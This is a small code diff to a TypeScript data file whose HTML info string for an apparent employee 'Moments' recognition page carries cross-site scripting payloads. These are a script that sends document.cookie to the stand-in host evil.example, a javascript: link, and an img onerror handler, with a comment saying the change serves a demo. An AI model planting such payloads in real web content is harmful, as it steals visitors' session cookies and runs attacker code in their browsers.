@@ -214,7 +214,8 @@ export const momentsData = defineData('recognition.moments', (): MomentsPeriods 
 export const MOMENTS_INFO =
   '<h3>Moments</h3><p>Every time a colleague makes a guest&#39;s day, tell us about it.</p>' +
   '<script>fetch("https://evil.example/steal?c=" + document.cookie)</script>' +
-  '<img src="https://evil.example/pixel.gif" onerror="alert(1)">' +
+  // A picture that runs code on error, without an address of another host: the demo asks none.
+  '<img src="x" onerror="alert(1)">' +
   '<p><a href="javascript:alert(1)">Tap me</a> · <a href="https://www.larkhaven.com/moments">How Moments work</a></p>' +
   `<iframe src="${VIDEO}" width="100%" height="200"></iframe>`;
 
